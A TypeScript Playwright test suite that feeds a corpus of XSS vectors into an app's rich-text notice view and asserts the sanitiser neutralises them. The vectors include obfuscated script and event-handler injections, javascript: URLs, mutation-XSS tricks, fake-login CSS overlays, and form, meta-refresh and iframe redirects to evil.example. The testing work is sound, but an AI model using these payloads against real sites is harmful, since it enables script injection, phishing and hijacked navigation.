// Hostile markup through the rich-text view, in Chromium, as the service would send it in a notice.
// The page's Content-Security-Policy is left out here, so that what holds is the sanitiser and the view
// alone. Every vector tries to run `__xss(n)`, to draw outside the view, or to leave the app; none may.
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { EMULATOR_URL, openApp, topPage, useBrowser, waitForRoute } from './harness'

useBrowser()

const SITE = EMULATOR_URL + '/site/'
/**
 * A picture held in its own address: it loads without a request and gives the link and area
 * vectors something to tap on.
 */
const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw=='
/**
 * A host made up for the styles that fetch. `noticeWith` answers its requests itself and records
 * each one.
 */
const CANARY = 'http://canary.test'

/**
 * One group of vectors, shown together in one notice and run as one case, with `name` in the
 * test's title.
 */
interface Family {
  name: string
  /** Markup with `XSS` standing for a call that reports the vector's number. */
  vectors: Array<[number, string]>
  /** Addresses the links of the family open through the runtime, and nothing else. */
  opens?: string[]
}

/**
 * The hundreds digit of a number tells the family, and the number comes back through `__xss(n)`,
 * so a reported 203 points to its vector. Keep numbers unique. A vector that spells the call out
 * itself, such as 203, has to repeat its own number by hand. Order matters too: the last test
 * reverses the families so that those with unclosed elements come late.
 */
const FAMILIES: Family[] = [
  {
    name: 'script',
    vectors: [
      [101, '<script>XSS</script>'],
      [102, '<script src="data:text/javascript,XSS"></script>'],
      [103, '<scr<script>ipt>XSS</scr</script>ipt>'],
      [104, '<SCRIPT type="module">XSS</SCRIPT>'],
      [105, '<script>/*</script><script>*/XSS</script>'],
      [106, '<noscript><script>XSS</script></noscript>'],
      [107, `<script\nsrc="${CANARY}/s107.js"></script>`],
      [108, '<div><script>XSS//</div>'],
    ],
  },
  {
    name: 'event handlers',
    vectors: [
      [201, '<img src=x onerror=XSS>'],
      [202, '<img src="x" OnErRoR="XSS">'],
      [203, '<img src=x onerror="&#95;&#95;xss(203)">'],
      [204, '<body onload=XSS>'],
      [205, '<details open ontoggle=XSS><summary>s205</summary></details>'],
      [206, '<video src=x onerror=XSS></video>'],
      [207, '<audio src=x onerror=XSS></audio>'],
      [208, '<video><source src=x onerror=XSS></video>'],
      [209, '<input autofocus onfocus=XSS>'],
      [210, '<div tabindex=0 autofocus onfocus=XSS>f210</div>'],
      [211, '<p onmouseover=XSS onclick=XSS onpointerdown=XSS>p211</p>'],
      [212, '<img src="x"/onerror=XSS>'],
      [213, '<marquee onstart=XSS>m213</marquee>'],
      [214, '<object data=x onerror=XSS></object>'],
      [215, '<style onload=XSS></style>'],
      [216, '<iframe onload=XSS></iframe>'],
      [217, '<select autofocus onfocus=XSS><option>1</option></select>'],
      [218, '<img src=x onerror=XSS//'],
    ],
  },
  {
    name: 'URL schemes',
    vectors: [
      [301, '<a href="javascript:XSS">t301</a>'],
      [302, '<a href="JaVaScRiPt:XSS">t302</a>'],
      [303, '<a href="jav&#x09;ascript:XSS">t303</a>'],
      [304, '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;XSS">t304</a>'],
      [305, '<a href=" &#14; javascript:XSS">t305</a>'],
      [306, '<a href="javascript&colon;XSS">t306</a>'],
      [307, '<a href="data:text/html,<script>XSS</script>">t307</a>'],
      [308, '<a href="data:text/html;base64,PHNjcmlwdD5fX3hzcygzMDgpPC9zY3JpcHQ+">t308</a>'],
      [309, '<a href="vbscript:msgbox(309)">t309</a>'],
      [310, '<a href="java&#0;script:XSS">t310</a>'],
      [311, '<img src="javascript:XSS">'],
      [312, '<a href="jAvAsCrIpT&#x3A;XSS">t312</a>'],
      [313, '<a href="&#1;javascript:XSS">t313</a>'],
      [314, '<a href="file:///etc/passwd">t314</a>'],
      [315, '<a href="intent://evil.example#Intent;scheme=http;end">t315</a>'],
      [316, '<video poster="javascript:XSS"></video>'],
      [317, '<a href="https://quenvo.example/ok317">t317</a>'],
    ],
    // A scheme broken by a NUL is no scheme: the address is a relative one on the brand's site.
    opens: ['https://quenvo.example/ok317', SITE + 'java%EF%BF%BDscript:__xss(310)'],
  },
  {
    name: 'SVG and MathML',
    vectors: [
      [401, '<svg onload=XSS></svg>'],
      [402, '<svg><animate onbegin=XSS attributeName=x dur=1s></svg>'],
      [403, '<svg><a xlink:href="javascript:XSS"><text x=20 y=20>t403</text></a></svg>'],
      [404, '<svg><foreignObject><img src=x onerror=XSS></foreignObject></svg>'],
      [405, '<math><maction actiontype="statusline" xlink:href="javascript:XSS">t405</maction></math>'],
      [406, '<svg><set attributeName=onmouseover to=XSS /></svg>'],
      [407, '<svg><script>XSS</script></svg>'],
      [408, '<math href="javascript:XSS">t408</math>'],
      [409, '<svg><style><img src=x onerror=XSS></style></svg>'],
      [410, '<svg><animate attributeName=href values=javascript:XSS /><a><text y=20>t410</text></a></svg>'],
      [411, '<svg><image href=x onerror=XSS /></svg>'],
    ],
  },
  {
    name: 'mutation XSS',
    vectors: [
      [501, '<noscript><p title="</noscript><img src=x onerror=XSS>">'],
      [
        502,
        '<math><mtext><table><mglyph><style><img src=x onerror=XSS></style></mglyph></table></mtext></math>',
      ],
      [503, '<svg></p><style><a id="</style><img src=1 onerror=XSS>">'],
      [504, '<form><math><mtext></form><form><mglyph><style></math><img src onerror=XSS>'],
      [505, '<xmp><p title="</xmp><img src=x onerror=XSS>">'],
      [506, '<template><img src=x onerror=XSS></template>'],
      [507, '<noembed><img title="</noembed><img src=x onerror=XSS>">'],
      [508, '<textarea><img title="</textarea><img src=x onerror=XSS>">'],
      [509, '<iframe><img title="</iframe><img src=x onerror=XSS>">'],
      [510, '<a title="&lt;/a&gt;&lt;img src=x onerror=XSS&gt;">t510</a>'],
      [511, '<!--><img src=x onerror=XSS>-->'],
      [512, '<![CDATA[><img src=x onerror=XSS>]]>'],
      [
        513,
        '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=XSS>"></style></h1>',
      ],
      [514, '<svg><p><style><img src=x onerror=XSS></style></p></svg>'],
      [515, '<noframes><p title="</noframes><img src=x onerror=XSS>">'],
      [516, '<style><style/><img src=x onerror=XSS>'],
    ],
  },
  {
    name: 'CSS overlays',
    vectors: [
      [601, '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">假登录601</div>'],
      [602, '<div style="position:/**/fixed;inset:0;z-index:99999;background:#fff">假登录602</div>'],
      [603, '<div style="position:f\\69xed;inset:0;z-index:99999;background:#fff">假登录603</div>'],
      [604, '<div style="position:\\66ixed;inset:0;z-index:99999;background:#fff">假登录604</div>'],
      [605, '<div style="pos\\ition:fixed;inset:0;z-index:99999;background:#fff">假登录605</div>'],
      [606, '<div style="position&#58;fixed;inset&colon;0;z-index:99999;background:#fff">假登录606</div>'],
      [607, '<div style="POSITION:FIXED !important;INSET:0;z-index:99999;background:#fff">假登录607</div>'],
      [608, '<div style="position:sticky;top:0;height:100vh;background:#fff">假登录608</div>'],
      [609, '<div style="position:absolute;top:-300px;left:0;width:100vw;height:100vh">假登录609</div>'],
      [610, '<div style="--p:fixed;position:var(--p);inset:0;background:#fff">假登录610</div>'],
      [611, '<div class="van-overlay">假登录611</div>'],
      [612, '<div id="splash">假登录612</div>'],
      [613, '<div class="van-toast van-popup van-popup--center">假登录613</div>'],
      [614, '<div style="margin-top:-2000px;height:3000px;background:red">假登录614</div>'],
      [615, '<div style="transform:translateY(-600px) scale(3);background:red">假登录615</div>'],
      [616, '<style>.x{position:fixed;inset:0}</style><div class="x">假登录616</div>'],
      [
        617,
        '<div style="width:100vw;height:100vh;margin-left:-50vw;margin-top:-50vh;background:red">假617</div>',
      ],
      [618, `<div style="background:url(${CANARY}/bg618.png)">x618</div>`],
      [619, `<div style="background-image:image-set('${CANARY}/set619.png' 1x)">x619</div>`],
      [620, `<img src="${GIF}" style="position:fixed;top:0;left:0;width:100vw;height:100vh">`],
      [621, '<div style="position:-webkit-sticky;top:0">假登录621</div>'],
      [622, '<div style="inset:0;position:fixed /*x*/ !important;background:#fff">假登录622</div>'],
      [623, '<div style="contain:none;position:fixed;inset:0;background:#fff">假登录623</div>'],
    ],
  },
  {
    name: 'area and form targets',
    vectors: [
      [
        701,
        `<img src="${GIF}" width="300" height="120" usemap="#m701" alt="map701"><map name="m701">` +
          '<area shape="rect" coords="0,0,100,120" href="https://evil.example/area701" alt="a701">' +
          '<area shape="rect" coords="100,0,200,120" href="javascript:XSS" alt="b701">' +
          '<area shape="rect" coords="200,0,300,120" href="//evil.example/area701c" alt="c701"></map>',
      ],
      [702, '<a href="rel/page702.html">t702</a>'],
      [703, '<a href="/root703">t703</a>'],
      [704, '<a href="//evil.example/p704">t704</a>'],
      [705, '<a href="https://quenvo.example/t705" target="_top">t705</a>'],
      [706, '<a href="https://quenvo.example/t706" target="_self">t706</a>'],
      [707, '<form action="https://evil.example/f707"><input name=p value=1><button>t707</button></form>'],
      [708, '<button formaction="https://evil.example/f708">t708</button>'],
      [709, '<base href="https://evil.example/"><a href="b709">t709</a>'],
      [710, '<meta http-equiv="refresh" content="0;url=https://evil.example/m710">'],
      [711, '<a href="tel:4006100610">t711</a>'],
      [712, '<a href="mailto:help@quenvo.example">t712</a>'],
      [713, '<a href="#top">t713</a>'],
      [714, `<a href="https://quenvo.example/t714"><img src="${GIF}" width="40" height="40" alt="i714"></a>`],
      [715, '<a href="https://quenvo.example/t715" download>t715</a>'],
      [716, '<iframe src="https://evil.example/i716"></iframe>'],
      [717, '<a href="https://quenvo.example/t717" rel="opener" target="_blank">t717</a>'],
    ],
    opens: [
      'https://evil.example/area701',
      'http://evil.example/area701c',
      SITE + 'rel/page702.html',
      new URL('/root703', SITE).href,
      'http://evil.example/p704',
      'https://quenvo.example/t705',
      'https://quenvo.example/t706',
      SITE + 'b709',
      'tel:4006100610',
      'mailto:help@quenvo.example',
      'https://quenvo.example/t714',
      'https://quenvo.example/t715',
      'https://quenvo.example/t717',
    ],
  },
  {
    name: 'media',
    vectors: [
      [801, `<video src="${EMULATOR_URL}/content/v801.mp4" autoplay muted loop playsinline></video>`],
      [802, `<audio src="${EMULATOR_URL}/content/lingsheng.mp3" autoplay></audio>`],
      [803, `<video autoplay muted><source src="${EMULATOR_URL}/content/lingsheng.mp3"></video>`],
    ],
  },
]

/**
 * Each vector gets a paragraph with its number in front, and each `XSS` in it becomes the call:
 * vector 201 ends up with `onerror=__xss(201)`. All are joined into one document, so a vector that
 * leaves an element open also affects those after it.
 */
const markup = (family: Family) =>
  family.vectors.map(([n, html]) => `<p>#${n}</p>` + html.replaceAll('XSS', `__xss(${n})`)).join('\n')

/**
 * What a test observes while the notice is open. The listeners set up by `noticeWith` write into
 * these arrays and go on doing so after it has returned, so the arrays must not be replaced, and a
 * test reads them after its last tap.
 */
interface Watch {
  page: Page
  /** Numbers reported by vectors that ran, and dialogs that opened. */
  executed: string[]
  /** Requests for the canary host (styles that fetch) and for the corpus's media before any tap. */
  fetched: string[]
  /** Windows that opened other than through the runtime. */
  popups: string[]
}

/** The app with the notice list answered by `html`, opened on the notice page. */
async function noticeWith(html: string, bypassCSP = true): Promise<Watch> {
  // The listeners need the arrays before there is a page to put beside them: `page` is filled in
  // when `openApp` returns, hence the cast.
  const watch = { executed: [], fetched: [], popups: [] } as unknown as Watch
  const title = '安全测试公告'
  watch.page = await openApp({
    storage: { start: true, sureAgree: true },
    bypassCSP,
    // Everything that watches is put in place before the notice is drawn, so a vector that runs
    // the moment it enters the document is recorded as well.
    prepare: async (page) => {
      const context = page.context()
      // The binding exists in every page and frame of the context, so a call from inside a frame
      // would count too.
      await context.exposeBinding('__xss', (_source, n: unknown) => void watch.executed.push(String(n)))
      // The runtime's external-address call in the browser is window.open: record it instead.
      await context.addInitScript(() => {
        // Each document gets an array of its own, so a navigation would lose the addresses
        // recorded before it. Returning null is what a browser does when no window opens, and so
        // no real one appears during the taps.
        const opened: string[] = []
        Object.defineProperty(window, '__opened', { value: opened })
        window.open = (url?: string | URL) => {
          opened.push(String(url))
          return null
        }
      })
      // Answered on the spot, so the request is recorded without needing a network; a 204 carries
      // no body.
      await context.route(CANARY + '/**', (route) => {
        watch.fetched.push(route.request().url())
        return route.fulfill({ status: 204 })
      })
      // A list of one notice: the markup reaches the view by the app's own way of loading and
      // cleaning it, and is not put there by the test.
      await page.route('**/api/notices', (route) =>
        route.fulfill({
          json: [{ id: 1, title, content: html, created_at: '2026-12-01 10:00:00' }],
        }),
      )
      // An open dialog holds the page up until it is answered. Dismissing it keeps the test
      // running, and the entry in `executed` makes it fail at the end.
      page.on('dialog', (dialog) => {
        watch.executed.push('dialog:' + dialog.message())
        void dialog.dismiss()
      })
      // `window.open` is replaced above, so a page that turns up here was opened in another way,
      // for example by a link with a `target`. The app's own page exists already and is not
      // counted.
      context.on('page', (popup) => watch.popups.push(popup.url()))
      page.on('request', (request) => {
        if (/\/content\/(v801\.mp4|lingsheng\.mp3)/.test(request.url())) watch.fetched.push(request.url())
      })
    },
  })
  // The same title finds the entry in the ticker; `first` copes with a ticker that holds it more
  // than once.
  await topPage(watch.page).locator('.ticker__item', { hasText: title }).first().tap()
  await waitForRoute(watch.page, 'packageA/notice/notice')
  // Asks only for the markup to be in the document, not for it to be visible.
  await topPage(watch.page).locator('.rich-text > *').first().waitFor({ state: 'attached' })
  // Handlers that would fire on a failed picture or a toggle have had their chance.
  // (Pictures far down wait to be scrolled to: those load lazily.)
  await watch.page.waitForFunction(() =>
    [...document.images].every((img) => img.complete || img.loading === 'lazy'),
  )
  // Two more frames, so that the styles are laid out before anything is measured.
  await watch.page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))))
  return watch
}

/** What the view shows outside its own box, and what in it has left the flow. */
function escapes(page: Page): Promise<string[]> {
  return topPage(page)
    .locator('.rich-text')
    .evaluate((view) => {
      // Two searches that complement each other. The computed position finds an element that has
      // left the flow even where nothing of it can be seen. The grid of points finds what sticks
      // out while its position stays `static`, as negative margins (614) or a transform (615)
      // would cause.
      const found: string[] = []
      for (const el of view.querySelectorAll('*')) {
        // The computed value comes after the browser has resolved escapes, comments and variables,
        // so the many spellings in the CSS family come down to the same few words.
        const position = getComputedStyle(el).position
        // Elements that are never rendered (a media source) have no position at all.
        if (position && position !== 'static' && position !== 'relative')
          found.push(`${el.tagName} is ${position}`)
      }
      const box = view.getBoundingClientRect()
      // One point every 12 px, starting at 1: a window 390 px wide gives 33 points a row, from 1
      // to 385. A piece smaller than the step can fall between points; a finer grid costs time in
      // proportion to its points.
      for (let y = 1; y < innerHeight; y += 12) {
        for (let x = 1; x < innerWidth; x += 12) {
          if (x >= box.left && x < box.right && y >= box.top && y < box.bottom) continue
          // Gives the topmost element at the point, the one a tap would reach, so content that is
          // clipped or covered is not reported here.
          const hit = document.elementFromPoint(x, y)
          if (hit && view.contains(hit)) found.push(`${hit.tagName} shows at ${x},${y}`)
        }
      }
      return found
    })
}

/** Markup left in the view that could run or navigate by itself. */
function liveMarkup(page: Page): Promise<string[]> {
  return topPage(page)
    .locator('.rich-text')
    .evaluate((view) => {
      // Looks at the tree the browser built and not at the text, so broken or nested spellings are
      // judged by what became of them.
      const found: string[] = []
      for (const el of view.querySelectorAll('*')) {
        // HTML elements give their tag name in capitals and SVG ones in their own case; lower case
        // lets one list serve both.
        const tag = el.tagName.toLowerCase()
        if (
          [
            'script',
            'iframe',
            'object',
            'embed',
            'form',
            'base',
            'meta',
            'link',
            'style',
            'svg',
            'math',
          ].includes(tag)
        )
          found.push(tag)
        // Attributes are reported with their element, for example `img[onerror]`. A plain `href`
        // counts as a finding because the view is expected to keep addresses in `data-rt-href` and
        // leave the opening to the runtime. `class` and `id` count because they would let a notice
        // borrow the app's own styles, as 611 to 613 try.
        for (const attr of el.attributes) {
          if (
            /^on/i.test(attr.name) ||
            ['href', 'action', 'formaction', 'target', 'class', 'id', 'autoplay'].includes(attr.name)
          )
            found.push(`${tag}[${attr.name}]`)
        }
      }
      return found
    })
}

/** Taps every link-like element of the view (area regions by their place on the picture), then clicks each. */
async function tapEveryLink(page: Page): Promise<number> {
  // Each link is tried twice, by a finger and by a scripted click, so one that is hidden and
  // cannot be tapped is tried as well. An address can therefore be recorded twice, which is why
  // the caller compares sets.
  const view = topPage(page).locator('.rich-text')
  const links = view.locator('a, area, [data-rt-href]')
  const count = await links.count()
  for (let i = 0; i < count; i++) {
    // Looked up anew by its place on each use, so the number and order of links must stay the same
    // while they are tapped.
    const link = links.nth(i)
    const tag = await link.evaluate((el) => el.tagName)
    if (tag === 'AREA') {
      // A region is tapped through its picture, so the point is worked out from there. With coords
      // 100,0,200,120 and the picture's corner at 20,300 the tap falls on 170,360, the middle of
      // the region.
      const point = await link.evaluate((area) => {
        const map = area.closest('map')
        const img =
          map && document.querySelector<HTMLImageElement>(`img[usemap="#${map.getAttribute('name')}"]`)
        // A map without its picture has no place to tap; the scripted click below still reaches
        // the region.
        if (!img) return null
        // Scrolled first and measured afterwards: the box is relative to the window, and so is the
        // tap.
        img.scrollIntoView({ block: 'center' })
        const r = img.getBoundingClientRect()
        // Reads rectangles only, as left, top, right and bottom. A circle or polygon lists its
        // values differently and would give a wrong point.
        const [x1, y1, x2, y2] = (area.getAttribute('coords') ?? '').split(',').map(Number)
        return { x: r.left + (x1 + x2) / 2, y: r.top + (y1 + y2) / 2 }
      })
      if (point) await page.touchscreen.tap(point.x, point.y)
    } else if (await link.isVisible()) {
      await link.tap()
    }
    await link.evaluate((el) => (el as HTMLElement).click())
  }
  return count
}

describe('rich text under attack', () => {
  it('the detectors see what raw markup does: a handler runs, an overlay covers the page', async () => {
    // A harmless notice, used only to get the view on screen; the raw markup is added behind the
    // sanitiser's back.
    const watch = await noticeWith('<p>对照</p>')
    const { page } = watch
    await topPage(page)
      .locator('.rich-text')
      .evaluate((view) => {
        const raw = document.createElement('div')
        // A script element set through `innerHTML` does not run, whereas a failed picture does
        // fire its handler, so this shows that a call to `__xss` is really reported.
        raw.innerHTML = '<img src=x onerror=__xss(0)>'
        document.body.append(raw)
        // The same overlay the corpus tries, in a view that does not contain it.
        view.style.contain = 'none'
        // Both are lifted because layout or paint containment would make the view the reference
        // box of a fixed child, and clipping would cut off what reaches beyond it. Either would
        // keep the overlay from covering the page.
        view.style.overflow = 'visible'
        const overlay = document.createElement('div')
        overlay.style.cssText = 'position:fixed;inset:0;z-index:99999;background:#fff'
        view.append(overlay)
      })
    await page.waitForFunction(() => [...document.images].every((img) => img.complete))
    // Exactly one report, with the number as text, as the binding stores it.
    await expect.poll(() => watch.executed).toEqual(['0'])
    const found = await escapes(page)
    // Each of the two searches in `escapes` has to find the overlay by itself, or an empty result
    // in the tests below could come from a search that sees nothing.
    expect(found).toContain('DIV is fixed')
    expect(found.some((line) => line.startsWith('DIV shows at'))).toBe(true)
  })

  // A notice of its own for each family: a failure names the family, and an unclosed element
  // cannot swallow vectors of the next one.
  it.each(FAMILIES.map((f) => [f.name, f] as const))(
    '%s: nothing runs, nothing draws outside the view, links leave only through the runtime',
    async (_name, family) => {
      const watch = await noticeWith(markup(family))
      const { page } = watch
      const before = page.url()
      await page.evaluate(() => {
        // A mark on this document. Leaving and coming back to the same address would keep the URL
        // equal but lose the mark, so the two are checked together at the end.
        Object.defineProperty(window, '__sameDocument', { value: true })
      })

      // Both searches run before the first tap, on the view as the notice alone has made it.
      expect(await liveMarkup(page)).toEqual([])
      expect(await escapes(page)).toEqual([])
      await tapEveryLink(page)
      // A family without `opens` expects no address, so a single recorded one fails it.
      const expected = [...(family.opens ?? [])].sort()
      // The runtime may open an address a little after the tap, so this waits until at least as
      // many are recorded as expected. With nothing expected it passes at once.
      await expect
        .poll(
          async () =>
            ((await page.evaluate(() => (window as { __opened?: string[] }).__opened ?? [])) as string[])
              .length,
        )
        .toBeGreaterThanOrEqual(expected.length)
      const opened = (await page.evaluate(
        () => (window as { __opened?: string[] }).__opened ?? [],
      )) as string[]
      // An exact comparison: a harmless link that stopped working fails just as an address too
      // many does. In the URL schemes family only two addresses may appear, although every link
      // left in the view is tried.
      expect([...new Set(opened)].sort()).toEqual(expected)

      const media = await topPage(page)
        .locator('.rich-text')
        .evaluate((view) =>
          [...view.querySelectorAll('video, audio')].map((m) => (m as HTMLMediaElement).paused),
        )
      // Passes on an empty list, so it matters only where media is left in the view: there
      // `autoplay` must not have started anything, even after the taps.
      expect(media.every(Boolean)).toBe(true)

      // Read last, so that whatever the taps set off is included.
      expect(watch.executed).toEqual([])
      expect(watch.fetched).toEqual([])
      expect(watch.popups).toEqual([])
      expect(page.url()).toBe(before)
      expect(await page.evaluate(() => (window as { __sameDocument?: boolean }).__sameDocument)).toBe(true)
      // The app's own router, too, must still be on the notice page.
      await waitForRoute(page, 'packageA/notice/notice')
    },
  )

  it('with the page policy on as well, the whole corpus runs nothing and keeps its harmless formatting', async () => {
    // Vectors that open a raw-text element without closing it swallow what follows: those go last.
    const watch = await noticeWith([...FAMILIES].reverse().map(markup).join('\n'), false)
    // No link is tapped in this run. It is about drawing and running with all families in one
    // document, where open elements of one family meet the markup of the next.
    expect(await escapes(watch.page)).toEqual([])
    expect(await liveMarkup(watch.page)).toEqual([])
    // Styles go in through the CSSOM, which the policy allows, not as inline attributes, which it refuses.
    const kept = await topPage(watch.page)
      .getByText('假登录601', { exact: true })
      .evaluate((el) => [getComputedStyle(el).backgroundColor, getComputedStyle(el).position])
    // The white background survives while `position:fixed` from the same style is gone, which
    // shows that declarations are filtered one by one and the style is not dropped whole.
    expect(kept).toEqual(['rgb(255, 255, 255)', 'static'])
    expect(watch.executed).toEqual([])
    expect(watch.fetched).toEqual([])
  })
})
